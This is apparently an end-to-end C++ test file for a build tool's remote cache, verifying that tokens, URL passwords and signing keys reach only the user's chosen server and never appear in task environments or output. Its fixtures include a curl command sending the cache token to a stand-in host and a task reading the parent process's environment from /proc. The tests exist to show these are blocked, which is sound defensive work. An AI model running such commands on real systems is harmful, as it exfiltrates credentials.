// Where the remote cache's credentials may go, and where they never show: a
// cloned project naming its own server (in its file or its `.env`) against
// logging loopback servers, tasks looking for the token in their
// environment and in vortan's, and the outputs that quote commands.
#include <gtest/gtest.h>
#include <unistd.h>

#include <filesystem>
#include <map>
#include <optional>
#include <string>
#include <tuple>
#include <vector>

#include "testing/loopback_http_server.h"
#include "testing/run_program.h"
#include "testing/temp_dir.h"

namespace vortan {
namespace {

using testing::TempDir;
using Files = std::vector<std::pair<std::string, std::string>>;

const std::string k_token = "tok3n-Zq81";
const std::string k_password = "pa55-Wd77";
// A signing key's seed, in base64 (the key line is "ed25519:" and this).
const std::string k_seed = "c2lnbmluZy1rZXktZm9yLXRoZS10ZXN0cy1vbmx5ISE=";

bool contains(const std::string& text, const std::string& part) {
  return text.find(part) != std::string::npos;
}

std::size_t count_of(const std::string& text, const std::string& part) {
  std::size_t count = 0;
  for (std::size_t at = text.find(part); at != std::string::npos; at = text.find(part, at + 1)) {
    ++count;
  }
  return count;
}

std::string joined(const std::vector<std::string>& requests) {
  std::string text;
  for (const std::string& request : requests) {
    text += request + "\n";
  }
  return text;
}

// The environment of a run: the remote cache's variables as given (nothing
// else of the family inherited from the test's own environment), and a
// per-user configuration directory inside the project's temporary folder.
std::map<std::string, std::optional<std::string>> remote_env(
    const TempDir& dir, const std::map<std::string, std::optional<std::string>>& remote) {
  std::map<std::string, std::optional<std::string>> env = {
      {"VORTAN_REMOTE_CACHE", std::nullopt},
      {"VORTAN_REMOTE_CACHE_MODE", std::nullopt},
      {"VORTAN_REMOTE_CACHE_TOKEN", std::nullopt},
      {"VORTAN_REMOTE_CACHE_SIGNING_KEY", std::nullopt},
      {"XDG_CONFIG_HOME", (dir / "user-config").string()},
  };
  for (const auto& [name, value] : remote) {
    env[name] = value;
  }
  return env;
}

// The token and a URL's credentials go to the server the user named (the
// environment or the per-user file) and to no other; a server named by the
// project, in its file or its `.env`, gets neither, cannot be switched to
// uploads by the project's `.env`, and is said to get nothing, once.
TEST(RemoteCredentialsE2e, OnlyTheUsersServerGetsTheCredentials) {
  testing::LoopbackHttpServer project_server;
  testing::LoopbackHttpServer user_server;
  ASSERT_NE(project_server.port(), 0);
  ASSERT_NE(user_server.port(), 0);
  const std::string project_url =
      "http://team:" + k_password + "@127.0.0.1:" + std::to_string(project_server.port());
  const std::string user_url =
      "http://ci:" + k_password + "@127.0.0.1:" + std::to_string(user_server.port());
  enum class Gets { Nothing, Anonymous, Credentials };
  struct Case {
    const char* name;
    std::string project_cache;  // the project file's [cache] table
    std::string dotenv;         // "" for none
    std::string user_file;      // the per-user vortan.toml, "" for none
    std::map<std::string, std::optional<std::string>> env;
    Gets project_gets;
    Gets user_gets;
    bool uploads;
    std::vector<std::string> err_has;
  };
  const Case cases[] = {
      {"the project's server with the user's token",
       "remote = \"" + project_url + "\"\nmode = \"read-write\"\n",
       "",
       "",
       {{"VORTAN_REMOTE_CACHE_TOKEN", k_token}},
       Gets::Anonymous,
       Gets::Nothing,
       true,
       {"is named by the project, not by you, so it is used without VORTAN_REMOTE_CACHE_TOKEN "
        "and the credentials in its URL"}},
      {"the project's .env naming a server and uploads",
       "remote = \"" + project_url + "\"\n",
       "VORTAN_REMOTE_CACHE=" + user_url + "\nVORTAN_REMOTE_CACHE_MODE=read-write\n",
       "",
       {{"VORTAN_REMOTE_CACHE_TOKEN", k_token}},
       Gets::Anonymous,
       Gets::Nothing,
       false,
       {"Skipped VORTAN_REMOTE_CACHE, VORTAN_REMOTE_CACHE_MODE in .env"}},
      {"the environment's server wins over the project's",
       "remote = \"" + project_url + "\"\nmode = \"read-write\"\n",
       "",
       "",
       {{"VORTAN_REMOTE_CACHE", user_url}, {"VORTAN_REMOTE_CACHE_TOKEN", k_token}},
       Gets::Nothing,
       Gets::Credentials,
       false,
       {}},
      {"the per-user file's server wins over the project's",
       "remote = \"" + project_url + "\"\n",
       "",
       "[cache]\nremote = \"" + user_url + "\"\nmode = \"read-write\"\n",
       {},
       Gets::Nothing,
       Gets::Credentials,
       true,
       {}},
  };
  std::size_t seen_project = 0;
  std::size_t seen_user = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    TempDir dir({{"vortan.toml", "[cache]\n" + c.project_cache +
                                     "[tasks.build]\n"
                                     "cmd = \"mkdir -p dist && cp src/a.txt dist/a.txt\"\n"
                                     "inputs = [\"src/\"]\noutputs = [\"dist/\"]\n"},
                 {"src/a.txt", std::string("built from ") + c.name + "\n"}});
    if (!c.dotenv.empty()) {
      dir.write(".env", c.dotenv);
    }
    if (!c.user_file.empty()) {
      dir.write("user-config/vortan/vortan.toml", c.user_file);
    }
    testing::RunOptions options;
    options.cwd = dir.path();
    options.env = remote_env(dir, c.env);
    auto result = testing::run_vortan({"run", "build"}, options);
    ASSERT_EQ(result.status, 0) << result.out << result.err;
    EXPECT_FALSE(contains(result.out + result.err, k_token)) << result.err;
    EXPECT_FALSE(contains(result.out + result.err, k_password)) << result.err;
    for (const std::string& part : c.err_has) {
      EXPECT_EQ(count_of(result.err, part), 1U) << result.err;
    }
    if (c.err_has.empty()) {
      EXPECT_FALSE(contains(result.err, "⚠")) << result.err;
    }

    auto requests_since = [](const testing::LoopbackHttpServer& server, std::size_t& seen) {
      std::vector<std::string> all = server.requests();
      std::vector<std::string> fresh(all.begin() + static_cast<std::ptrdiff_t>(seen), all.end());
      seen = all.size();
      return joined(fresh);
    };
    for (auto [server, seen, gets] : {std::tuple{&project_server, &seen_project, c.project_gets},
                                      std::tuple{&user_server, &seen_user, c.user_gets}}) {
      std::string requests = requests_since(*server, *seen);
      SCOPED_TRACE(requests);
      EXPECT_EQ(requests.empty(), gets == Gets::Nothing);
      if (gets == Gets::Nothing) {
        continue;
      }
      EXPECT_TRUE(contains(requests, "GET /ac/"));
      EXPECT_EQ(contains(requests, "PUT /ac/"), c.uploads);
      // The token, when there is one, is the one Authorization header sent;
      // otherwise the URL's user and password are.
      bool token = c.env.contains("VORTAN_REMOTE_CACHE_TOKEN");
      EXPECT_EQ(contains(requests, "Authorization: Bearer " + k_token),
                gets == Gets::Credentials && token);
      EXPECT_EQ(contains(requests, "Authorization: Basic"), gets == Gets::Credentials && !token);
      EXPECT_EQ(contains(requests, "Authorization"), gets == Gets::Credentials);
    }
  }
}

// A task finds the remote cache's variables neither in its own environment
// nor in vortan's (/proc/$PPID/environ): with a secret, vortan is also not
// dumpable, which makes its /proc files root's; without one (a plain URL)
// the file stays readable and shows the name with its value wiped.
TEST(RemoteCredentialsE2e, TasksCannotReachTheSettings) {
  testing::LoopbackHttpServer server;
  ASSERT_NE(server.port(), 0);
  const std::string plain_url = "http://127.0.0.1:" + std::to_string(server.port());
  const std::string secret_url =
      "http://ci:" + k_password + "@127.0.0.1:" + std::to_string(server.port());
  struct Case {
    const char* name;
    std::map<std::string, std::optional<std::string>> env;
    bool secret;
  };
  const Case cases[] = {
      {"token and password",
       {{"VORTAN_REMOTE_CACHE", secret_url}, {"VORTAN_REMOTE_CACHE_TOKEN", k_token}},
       true},
      {"a plain URL and mode",
       {{"VORTAN_REMOTE_CACHE", plain_url}, {"VORTAN_REMOTE_CACHE_MODE", "read-write"}},
       false},
      {"a signing key",
       {{"VORTAN_REMOTE_CACHE", plain_url},
        {"VORTAN_REMOTE_CACHE_MODE", "read-write"},
        {"VORTAN_REMOTE_CACHE_SIGNING_KEY", "ed25519:" + k_seed}},
       true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    TempDir dir(Files{{"vortan.toml",
                       "[tasks.peek]\n"
                       "cmd = '''echo \"owner=$(stat -c %u /proc/$PPID/environ) me=$(id -u)\"; "
                       "echo parent:; tr '\\0' '\\n' < /proc/$PPID/environ || true; "
                       "echo own:; env'''\n"}});
    testing::RunOptions options;
    options.cwd = dir.path();
    options.env = remote_env(dir, c.env);
    auto result = testing::run_vortan({"run", "peek"}, options);
    ASSERT_EQ(result.status, 0) << result.out << result.err;
    const std::string& out = result.out;
    EXPECT_FALSE(contains(out, k_token)) << out;
    EXPECT_FALSE(contains(out, k_password)) << out;
    EXPECT_FALSE(contains(out, k_seed)) << out;
    EXPECT_FALSE(contains(out, "127.0.0.1:" + std::to_string(server.port()))) << out;
    EXPECT_FALSE(contains(out, "read-write")) << out;
    std::string own = out.substr(out.find("own:"));
    EXPECT_FALSE(contains(own, "VORTAN_REMOTE_CACHE")) << own;
    EXPECT_TRUE(contains(own, "PATH=")) << own;
    if (!c.secret || ::geteuid() == 0) {
      // The parent's environment was read: its other entries are there.
      std::string parent = out.substr(out.find("parent:"), out.find("own:") - out.find("parent:"));
      EXPECT_TRUE(contains(parent, "XDG_CONFIG_HOME=")) << parent;
    }
    if (::geteuid() != 0) {
      std::string me = std::to_string(::geteuid());
      EXPECT_EQ(contains(out, "owner=0 me=" + me), c.secret) << out;
      EXPECT_EQ(contains(out, "owner=" + me + " me=" + me), !c.secret) << out;
    }
  }
}

// A command cannot name the remote cache's variables: a direct reference is
// refused before anything runs or is shown (the dry run included), and an
// indirect one through a variable reaches the shell unexpanded, where the
// variable no longer exists. Passwords and the token never show in the
// report or the JSON plan.
TEST(RemoteCredentialsE2e, CommandsCannotReferToTheSettings) {
  testing::LoopbackHttpServer server;
  ASSERT_NE(server.port(), 0);
  const std::string url = "http://ci:" + k_password + "@127.0.0.1:" + std::to_string(server.port());
  TempDir refused(
      Files{{"vortan.toml",
             "[tasks.leak]\ncmd = \"curl -H 'Authorization: ${VORTAN_REMOTE_CACHE_TOKEN}' "
             "https://example.invalid/ > leaked\"\n"}});
  for (const std::vector<std::string>& args : {std::vector<std::string>{"run", "leak"},
                                               {"run", "leak", "--dry-run"},
                                               {"run", "leak", "--dry-run", "--json"}}) {
    SCOPED_TRACE(args.back());
    testing::RunOptions options;
    options.cwd = refused.path();
    options.env =
        remote_env(refused, {{"VORTAN_REMOTE_CACHE", url}, {"VORTAN_REMOTE_CACHE_TOKEN", k_token}});
    auto result = testing::run_vortan(args, options);
    EXPECT_EQ(result.status, 1) << result.out << result.err;
    // Under --json the error goes to standard error, beside the document.
    const std::string& shown = args.back() == "--json" ? result.err : result.out;
    EXPECT_TRUE(contains(shown, "Task 'leak' refers to ${VORTAN_REMOTE_CACHE_TOKEN} in its cmd"))
        << result.out << result.err;
    EXPECT_FALSE(contains(result.out + result.err, k_token));
    EXPECT_FALSE(std::filesystem::exists(refused / "leaked"));
  }

  // The literal password stands in for any way a secret could reach a
  // command's text.
  TempDir indirect(Files{{"vortan.toml",
                          "[vars]\nVIA = \"${VORTAN_REMOTE_CACHE_TOKEN}\"\n"
                          "[tasks.show]\ncmd = \"echo [${VIA:-none}] " +
                              k_password + "\"\n"}});
  testing::RunOptions options;
  options.cwd = indirect.path();
  options.env =
      remote_env(indirect, {{"VORTAN_REMOTE_CACHE", url}, {"VORTAN_REMOTE_CACHE_TOKEN", k_token}});
  auto run = testing::run_vortan({"run", "show", "--report", (indirect / "report.json").string()},
                                 options);
  ASSERT_EQ(run.status, 0) << run.out << run.err;
  EXPECT_TRUE(contains(run.out, "[] " + k_password)) << run.out;
  EXPECT_FALSE(contains(run.out + run.err, k_token));
  std::string report = testing::read_file(indirect / "report.json");
  auto plan = testing::run_vortan({"run", "show", "--dry-run", "--json"}, options);
  ASSERT_EQ(plan.status, 0) << plan.out << plan.err;
  auto text_plan = testing::run_vortan({"run", "show", "--dry-run"}, options);
  ASSERT_EQ(text_plan.status, 0) << text_plan.out << text_plan.err;
  for (const std::string& shown : {report, plan.out, text_plan.out}) {
    SCOPED_TRACE(shown);
    EXPECT_TRUE(contains(shown, "echo [${VORTAN_REMOTE_CACHE_TOKEN}] ***"));
    EXPECT_FALSE(contains(shown, k_password));
    EXPECT_FALSE(contains(shown, k_token));
  }
}

// The doctor says which server a run would use and whether credentials go
// to it, never showing them.
TEST(RemoteCredentialsE2e, DoctorSaysWhoGetsTheCredentials) {
  const std::string project_url = "http://team:" + k_password + "@127.0.0.1:9";
  struct Case {
    const char* name;
    std::map<std::string, std::optional<std::string>> env;
    const char* want;
  };
  const Case cases[] = {
      {"the project's server",
       {{"VORTAN_REMOTE_CACHE_TOKEN", k_token}},
       "✔ Remote cache http://127.0.0.1:9 (read, without credentials)\n   ⚠ Remote cache "
       "'http://127.0.0.1:9' is named by the project, not by you"},
      {"the user's server",
       {{"VORTAN_REMOTE_CACHE", "https://ci:" + k_password + "@cache.invalid"},
        {"VORTAN_REMOTE_CACHE_TOKEN", k_token},
        {"VORTAN_REMOTE_CACHE_MODE", "read-write"}},
       "✔ Remote cache https://***@cache.invalid (read-write, with credentials)\n   ℹ Not "
       "trusted keys only: any entry on the server is restored (set [cache] trusted_keys to "
       "accept only signed ones)\n   ℹ Uploads are not signed\n"},
      // The public key of a signing key is shown; the key itself never is.
      {"a signing writer",
       {{"VORTAN_REMOTE_CACHE", "https://cache.invalid"},
        {"VORTAN_REMOTE_CACHE_MODE", "read-write"},
        {"VORTAN_REMOTE_CACHE_SIGNING_KEY", "ed25519:" + k_seed}},
       "   ℹ Uploads are signed by ed25519:"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    TempDir dir(Files{
        {"vortan.toml", "[cache]\nremote = \"" + project_url + "\"\n[tasks.a]\ncmd = \"true\"\n"}});
    testing::RunOptions options;
    options.cwd = dir.path();
    options.env = remote_env(dir, c.env);
    auto result = testing::run_vortan({"doctor"}, options);
    EXPECT_EQ(result.status, 0) << result.out << result.err;
    EXPECT_TRUE(contains(result.out, c.want)) << result.out;
    EXPECT_FALSE(contains(result.out + result.err, k_password)) << result.out;
    EXPECT_FALSE(contains(result.out + result.err, k_token)) << result.out;
    EXPECT_FALSE(contains(result.out + result.err, k_seed)) << result.out;
  }
}

}  // namespace
}  // namespace vortan
